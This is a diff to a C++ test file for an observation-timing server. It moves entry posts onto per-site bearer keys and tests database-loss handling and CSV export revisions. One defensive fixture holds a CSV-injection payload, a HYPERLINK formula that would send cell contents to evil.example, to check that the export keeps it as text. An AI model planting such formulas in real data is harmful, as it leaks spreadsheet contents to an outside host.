@@ -23,6 +23,7 @@
 
 #include "tests/process.h"
 #include "tests/server_process.h"
+#include "tests/site_keys.h"
 
 namespace TRANSIT_TEST_FILE {
 
@@ -102,7 +103,8 @@ TEST(ServerDatabase, OneServerPerDatabaseTheSecondNamingTheFirst) {
                                                "timings", "--title", "Another"}});
   EXPECT_EQ(init.ExitStatus, 1);
   EXPECT_EQ(init.Err, "transit-server: " + named);
-  EXPECT_EQ(PostJson(first.Port, "/api/entries", TimingJson("Anna")).Status, 201);
+  SiteKeys keys;
+  EXPECT_EQ(PostWithSite(first.Port, keys, TimingJson("Anna")).Status, 201);
 
   // Killed, the first leaves no lock behind: the next one serves the file.
   EXPECT_EQ(KillServer(first).Signal, SIGKILL);
@@ -198,14 +200,24 @@ TEST(ServerDatabase, ADatabaseRemovedOrReplacedIsAnswered503AndTakesNothing) {
     InitCampaign(other);
     ServerProcess server;
     ASSERT_TRUE(StartServer(SERVER_BINARY, db, {}, scratch.Folder.Path, server));
-    EXPECT_EQ(PostJson(server.Port, "/api/entries", TimingJson("Before")).Status, 201);
+    SiteKeys keys;
+    EXPECT_EQ(PostWithSite(server.Port, keys, TimingJson("Before")).Status, 201);
+    // The sites of the entries to come, registered while the file is there:
+    // only the entries meet its loss.
+    std::string afterKey, laterKey;
+    const auto siteJson = [](const std::string& observer) {
+      return "{\"observer\": \"" + observer + "\", \"latitude\": 52.16, \"longitude\": \"4.49\"}";
+    };
+    ASSERT_EQ(RegisterSite(server.Port, siteJson("After"), afterKey).Status, 201);
+    ASSERT_EQ(RegisterSite(server.Port, siteJson("Later"), laterKey).Status, 201);
     if (replaced) {
       ASSERT_EQ(std::rename(other.c_str(), db.c_str()), 0) << std::strerror(errno);
     } else {
       ASSERT_EQ(std::remove(db.c_str()), 0) << std::strerror(errno);
     }
     // An entry, a site by the form, and a second entry: none is taken.
-    const HttpAnswer entry = PostJson(server.Port, "/api/entries", TimingJson("After"));
+    const HttpAnswer entry = PostJson(server.Port, "/api/entries", TimingJson("After"),
+                                      {{"Authorization", "Bearer " + afterKey}});
     EXPECT_EQ(entry.Status, 503) << entry.Body;
     EXPECT_EQ(entry.Body,
               "{\"error\": \"the database was removed or replaced under the server: nothing is "
@@ -213,7 +225,10 @@ TEST(ServerDatabase, ADatabaseRemovedOrReplacedIsAnswered503AndTakesNothing) {
     const HttpAnswer site =
         PostForm(server.Port, "/register", "observer=Site&latitude=52.16&longitude=4.49");
     EXPECT_EQ(site.Status, 503) << site.Body;
-    EXPECT_EQ(PostJson(server.Port, "/api/entries", TimingJson("Later")).Status, 503);
+    EXPECT_EQ(PostJson(server.Port, "/api/entries", TimingJson("Later"),
+                       {{"Authorization", "Bearer " + laterKey}})
+                  .Status,
+              503);
     // Reads go on.
     EXPECT_EQ(Get(server.Port, "/api/result").Status, 200);
     const ServerEnd end = StopServer(server);
@@ -246,11 +261,12 @@ TEST(ServerDatabase, TheExportAndTheOrganiserPageAreAsCommitted) {
   // Right after two entries answered, the export holds them, at the
   // revision of the second; many rounds, as the live result lags by chance.
   constexpr int Rounds = 12;
+  SiteKeys keys;
   for (int round = 1; round <= Rounds; ++round) {
     const std::string a = "Round " + std::to_string(round) + " A";
     const std::string b = "Round " + std::to_string(round) + " B";
-    ASSERT_EQ(PostJson(port, "/api/entries", TimingJson(a)).Status, 201);
-    ASSERT_EQ(PostJson(port, "/api/entries", TimingJson(b)).Status, 201);
+    ASSERT_EQ(PostWithSite(port, keys, TimingJson(a)).Status, 201);
+    ASSERT_EQ(PostWithSite(port, keys, TimingJson(b)).Status, 201);
     const HttpAnswer csv = Get(port, "/api/export.csv", organiser);
     ASSERT_EQ(csv.Status, 200);
     EXPECT_NE(csv.Body.find("# revision " + std::to_string(2 * round) + "\n"), std::string::npos)
@@ -319,8 +335,9 @@ TEST(ServerDatabase, AFormulaNameIsTextInTheExportAndTheCampaignReadsItBack) {
   const std::string entry =
       R"j({"observer": "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "latitude": 40.4,)j"
       R"j( "longitude": -3.7, "contact": "II", "time": "05:39:50"})j";
-  ASSERT_EQ(PostJson(server.Port, "/api/entries", entry).Status, 201);
-  ASSERT_EQ(PostJson(server.Port, "/api/entries", TimingJson("Anna")).Status, 201);
+  SiteKeys keys;
+  ASSERT_EQ(PostWithSite(server.Port, keys, entry).Status, 201);
+  ASSERT_EQ(PostWithSite(server.Port, keys, TimingJson("Anna")).Status, 201);
   const HttpAnswer csv =
       Get(server.Port, "/api/export.csv", {{"Authorization", "Bearer " + token}});
   ASSERT_EQ(csv.Status, 200);
